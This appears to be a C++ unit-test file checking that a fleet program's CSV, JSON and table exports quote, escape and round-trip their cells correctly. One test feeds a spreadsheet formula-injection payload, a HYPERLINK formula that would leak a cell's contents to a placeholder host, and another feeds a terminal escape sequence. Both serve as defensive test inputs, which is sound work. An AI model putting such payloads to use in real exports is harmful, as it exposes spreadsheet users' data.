// The fleet program's output formats: CSV that a CSV reader takes back
// field for field, JSON that parses back to the same texts, and a table
// whose columns line up.

#include <gtest/gtest.h>

#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>

#include <string>
#include <vector>

#include "fleet/FleetSheet.h"

namespace {

// Records end in CR LF, with the column names first; a cell holding a comma is wrapped in double
// quotes, and plain cells go out bare.
TEST(FleetSheet, CsvHasAHeaderAndOneRecordPerRowEndedByCrLf)
{
    const FleetSheet sheet{
        {"DevName", "IPAddr"}, {{"Lobby", "198.18.1.1"}, {"A,B", "198.18.1.2"}}, {}};
    EXPECT_EQ(SheetCsv(sheet), "DevName,IPAddr\r\nLobby,198.18.1.1\r\n\"A,B\",198.18.1.2\r\n");
}

// Cells opening with '=', '@', '-' or '+' get a leading apostrophe, and then the usual quoting
// applies: the HYPERLINK cell holds quotes and commas, so it is wrapped and each inner quote
// doubled, while '-1 and '+x stay bare.
TEST(FleetSheet, CsvNeverHandsASpreadsheetAFormula)
{
    const FleetSheet sheet{{"DevName", "Reason"},
                           {{"=HYPERLINK(\"http://x/?\"&J2,\"Door\")", "-1"}, {"@SUM(A1)", "+x"}},
                           {}};
    EXPECT_EQ(SheetCsv(sheet), "DevName,Reason\r\n"
                               "\"'=HYPERLINK(\"\"http://x/?\"\"&J2,\"\"Door\"\")\",'-1\r\n"
                               "'@SUM(A1),'+x\r\n");
}

// There is one object per row, keyed by column name; quotes, a newline, UTF-8 bytes and an empty
// cell must all come back unchanged.
TEST(FleetSheet, JsonParsesBackToTheSameTexts)
{
    const FleetSheet sheet{{"DevName", "Problems"},
                           {{"Lobby \"east\"\n", "duplicate IP with 02:52"}, {"Caf\xc3\xa9", ""}}, {}};
    QJsonParseError error{};
    const QJsonDocument document =
        QJsonDocument::fromJson(QByteArray::fromStdString(SheetJson(sheet)), &error);
    ASSERT_EQ(error.error, QJsonParseError::NoError);
    const QJsonArray rows = document.array();
    ASSERT_EQ(rows.size(), 2);
    EXPECT_EQ(rows[0].toObject()["DevName"].toString().toStdString(), "Lobby \"east\"\n");
    EXPECT_EQ(rows[0].toObject()["Problems"].toString().toStdString(), "duplicate IP with 02:52");
    EXPECT_EQ(rows[1].toObject()["DevName"].toString().toStdString(), "Caf\xc3\xa9");
    EXPECT_EQ(rows[1].toObject()["Problems"].toString().toStdString(), "");
}

// A byte that is not UTF-8 comes back as the character with that Latin-1 code, so toLatin1 yields
// the same byte.
TEST(FleetSheet, JsonKeepsBytesThatAreNotUtf8)
{
    const FleetSheet sheet{{"DevName"}, {{"T\xfcr"}}, {}};
    const QJsonDocument document = QJsonDocument::fromJson(QByteArray::fromStdString(SheetJson(sheet)));
    EXPECT_EQ(document.array()[0].toObject()["DevName"].toString().toLatin1().toStdString(), "T\xfcr");
}

// Each column but the last is padded to its widest cell plus two spaces, and control bytes are
// written as escapes first: the escaped cell is 19 characters, so the name column is 21 wide.
TEST(FleetSheet, TableColumnsLineUpAndCellsStayOnOneLine)
{
    const FleetSheet sheet{{"Name", "IP"},
                           {{"Lobby", "198.18.1.1"}, {"Server\nRoom\x1b[2J", "198.18.1.22"}}, {}};
    EXPECT_EQ(SheetTable(sheet),
              "Name                 IP\n"
              "Lobby                198.18.1.1\n"
              "Server\\nRoom\\x1b[2J  198.18.1.22\n");
}

// Values start one space past the longest label and its colon (14 + 1 = 15), rows are parted by a
// blank line, and a CR is escaped.
TEST(FleetSheet, BlocksShowEachRowAsLabelledLines)
{
    const FleetSheet sheet{{"Name", "Energize Time"}, {{"Lobby\r", "5"}, {"Dock", "7"}}, {}};
    EXPECT_EQ(SheetBlocks(sheet),
              "Name:          Lobby\\r\n"
              "Energize Time: 5\n"
              "\n"
              "Name:          Dock\n"
              "Energize Time: 7\n");
}

}  // namespace
